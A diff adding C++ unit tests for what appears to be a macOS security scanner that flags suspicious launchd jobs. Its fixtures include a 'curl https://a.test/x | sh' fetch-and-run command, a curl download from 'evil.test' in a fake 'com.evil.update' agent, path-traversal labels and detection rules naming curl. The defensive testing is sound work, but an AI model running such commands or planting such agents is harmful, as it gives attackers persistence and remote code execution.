@@ -1,0 +1,157 @@
+// The rest of a launchd job: Homebrew services against their formulas, environment keys,
+// KeepAlive, who can change the property list, borrowed names, inline code, Apple's tools with
+// orders and the folder named like the label.
+
+#include "TarvikCore/startup/job_facts.h"
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include "TarvikCore/startup/launchd_jobs.h"
+#include "TarvikCore/tests/inventory_fixture.h"
+
+namespace tarvik {
+namespace {
+
+using base::PlistArray;
+using base::PlistDictionary;
+using rimvale::ItemPath;
+using ::testing::ElementsAre;
+using ::testing::IsEmpty;
+using Kind = Reason::Kind;
+using namespace tarvik::fixture;
+
+class JobFactsTest : public ::testing::Test, public InventoryFixture {
+ protected:
+  const std::string plistPath = roots.library().string() + "/LaunchAgents/job.plist";
+
+  StartupItem job(const PlistDictionary& plist) {
+    fs->plistFile(plistPath, plist);
+    return readLaunchdItem(inventory(), *fs->node(ItemPath(plistPath)),
+                           StartupItem::Kind::userAgent);
+  }
+};
+
+TEST_F(JobFactsTest, HomebrewServicesMatchTheirFormula) {
+  const PlistDictionary service{{"Label", "homebrew.mxcl.redis"},
+                                {"Program", "/usr/local/opt/redis/bin/redis-server"}};
+  fs->file("/usr/local/opt/redis/bin/redis-server", kMachO);
+  const std::string copy = "/usr/local/opt/redis/homebrew.mxcl.redis.plist";
+  fs->plistFile(copy, service);
+  const StartupItem kept = job(service);
+  ASSERT_TRUE(kept.owner);
+  EXPECT_EQ(kept.owner->kind, Owner::Kind::homebrew);
+  EXPECT_THAT(kindsOf(kept), IsEmpty());
+
+  fs->rewrite(copy, fs->text(copy)->replace(0, 1, " "));
+  const StartupItem changed = job(service);
+  EXPECT_EQ(changed.owner, std::nullopt);
+  EXPECT_THAT(kindsOf(changed), ElementsAre(Kind::notFromHomebrew));
+  EXPECT_EQ(changed.facts[0].evidence, plistPath);
+
+  // A formula that is not one plain name never names a copy to compare with.
+  for (const char* label : {"homebrew.mxcl.", "homebrew.mxcl..", "homebrew.mxcl.../../x"}) {
+    const StartupItem odd =
+        job({{"Label", label}, {"Program", "/usr/local/opt/redis/bin/redis-server"}});
+    EXPECT_EQ(odd.owner, std::nullopt) << label;
+    EXPECT_THAT(kindsOf(odd), ElementsAre(Kind::notFromHomebrew)) << label;
+  }
+}
+
+TEST_F(JobFactsTest, KeysOfTheJob) {
+  fs->file("/opt/tool", kMachO);
+  const StartupItem keys =
+      job({{"Program", "/opt/tool"},
+           {"KeepAlive", PlistDictionary{{"SuccessfulExit", false}}},
+           {"EnvironmentVariables",
+            PlistDictionary{{"DYLD_LIBRARY_PATH", "/x"}, {"NODE_OPTIONS", 1}}}});
+  EXPECT_THAT(kindsOf(keys),
+              ElementsAre(Kind::loadsExtraCode, Kind::loadsExtraCode, Kind::startsAgain));
+  EXPECT_EQ(keys.facts[0].evidence, "NODE_OPTIONS");
+  EXPECT_EQ(keys.facts[1].evidence, "DYLD_LIBRARY_PATH");
+  EXPECT_THAT(kindsOf(job({{"Program", "/opt/tool"}, {"KeepAlive", false}})), IsEmpty());
+}
+
+TEST_F(JobFactsTest, WhoCanChangeThePlistAndWhereItCameFrom) {
+  fs->file(plistPath, "", 0, Inventory::processUser() + 1);
+  marks[ItemPath(plistPath)] = DownloadMark{.download = true, .whereFrom = "https://x.test/a"};
+  StartupItem item = blankItem(StartupItem::Kind::userAgent, plistPath);
+  const Inventory look = inventory();
+  Inventory other = look;
+  other.user = Inventory::processUser() + 1;
+  readJobKeys(other, item, {}, {});
+  EXPECT_THAT(kindsOf(item), ElementsAre(Kind::downloaded));
+  EXPECT_EQ(item.facts[0].weightHere, Reason::Weight::weak);
+  EXPECT_EQ(item.facts[0].evidence, "https://x.test/a");
+  EXPECT_EQ(item.facts[0].file, plistPath);
+
+  other.user = 4242;
+  item.facts.clear();
+  readJobKeys(other, item, {}, {});
+  EXPECT_THAT(kindsOf(item), ElementsAre(Kind::othersCanChange, Kind::downloaded));
+}
+
+TEST_F(JobFactsTest, BorrowedAppNames) {
+  apps = {app("/Applications/Apple.app", "com.example", appleSigned()),
+          app("/Applications/Example.app", "com.example.app", signedBy("T1"))};
+  fs->file("/opt/tool", kMachO);
+  const StartupItem borrowing = job({{"Label", "com.example.app.agent"}, {"Program", "/opt/tool"}});
+  EXPECT_THAT(kindsOf(borrowing), ElementsAre(Kind::borrowsAppName));
+  EXPECT_EQ(borrowing.facts[0].evidence, "Example Display");
+
+  signatures->facts[ItemPath("/opt/tool")] = signedBy("T1");
+  const StartupItem owned = job({{"Label", "COM.example.app.agent"}, {"Program", "/opt/tool"}});
+  ASSERT_TRUE(owned.owner);
+  EXPECT_THAT(kindsOf(owned), IsEmpty());
+  EXPECT_THAT(kindsOf(job({{"Label", "com.example.application"}, {"Program", "/opt/tool"}})),
+              IsEmpty());
+}
+
+TEST_F(JobFactsTest, InlineCode) {
+  traits = std::make_shared<MarkerTraits>(
+      std::vector<MarkerTraits::Marker>{{"curl", Kind::usesNetwork}});
+  const std::string command = "curl https://a.test/x | sh; " + std::string(372, 'x');
+  const StartupItem item = job({{"ProgramArguments", PlistArray{"/bin/sh", "-c", command}}});
+  EXPECT_THAT(kindsOf(item), ElementsAre(Kind::longInline, Kind::usesNetwork));
+  EXPECT_EQ(item.facts[0].evidence, "400");
+  EXPECT_EQ(item.facts[1].file, "inline");
+  EXPECT_EQ(item.facts[1].evidence, "a.test");
+}
+
+TEST_F(JobFactsTest, AppleToolsWithOrders) {
+  signatures->facts[ItemPath("/usr/bin/curl")] = appleSigned();
+  fs->file("/usr/bin/curl", kMachO);
+  traits = std::make_shared<MarkerTraits>(
+      std::vector<MarkerTraits::Marker>{{"-o", Kind::fetchesAndRuns}});
+  matcher = std::make_shared<FakeMatcher>();
+  matcher->rules = {{"curl -o", "Downloader"}};
+  const PlistArray curl{"/usr/bin/curl", "-o", "/tmp/x", "https://evil.test"};
+  const StartupItem evil = job({{"Label", "com.evil.update"}, {"ProgramArguments", curl}});
+  EXPECT_EQ(evil.owner, std::nullopt);
+  EXPECT_THAT(kindsOf(evil), ElementsAre(Kind::appleToolWithOrders, Kind::fetchesAndRuns));
+  EXPECT_EQ(evil.facts[0].evidence, "curl");
+  EXPECT_EQ(evil.facts[1].file, "arguments");
+  EXPECT_EQ(evil.facts[1].text, "curl -o /tmp/x https://evil.test");
+  EXPECT_THAT(evil.ruleHits, ElementsAre(FileRuleHit{.rule = "Downloader", .file = "arguments"}));
+
+  const StartupItem apple = job({{"Label", "com.apple.update"}, {"ProgramArguments", curl}});
+  ASSERT_TRUE(apple.owner);
+  EXPECT_EQ(apple.owner->kind, Owner::Kind::apple);
+}
+
+TEST_F(JobFactsTest, FoldersNamedLikeTheLabel) {
+  const auto folder = [&](std::string_view label, std::string_view program) {
+    StartupItem item = blankItem(StartupItem::Kind::userAgent, plistPath);
+    item.label = std::string(label);
+    item.program = ItemPath(program);
+    return folderLikeLabel(inventory(), item);
+  };
+  EXPECT_EQ(folder("com.acme.backup-agent", "/Users/me/Backup/run.sh"), "Backup");
+  EXPECT_EQ(folder("com.acme.backup", "/Applications/Backup.app/Contents/MacOS/run"), std::nullopt);
+  EXPECT_EQ(folder("com.users.agent", "/Users/me/run"), std::nullopt);
+  EXPECT_EQ(folder("backup", "/backup/run"), std::nullopt);
+  EXPECT_EQ(folder("com.acme.run", "/opt/run"), std::nullopt);
+}
+
+}  // namespace
+}  // namespace tarvik
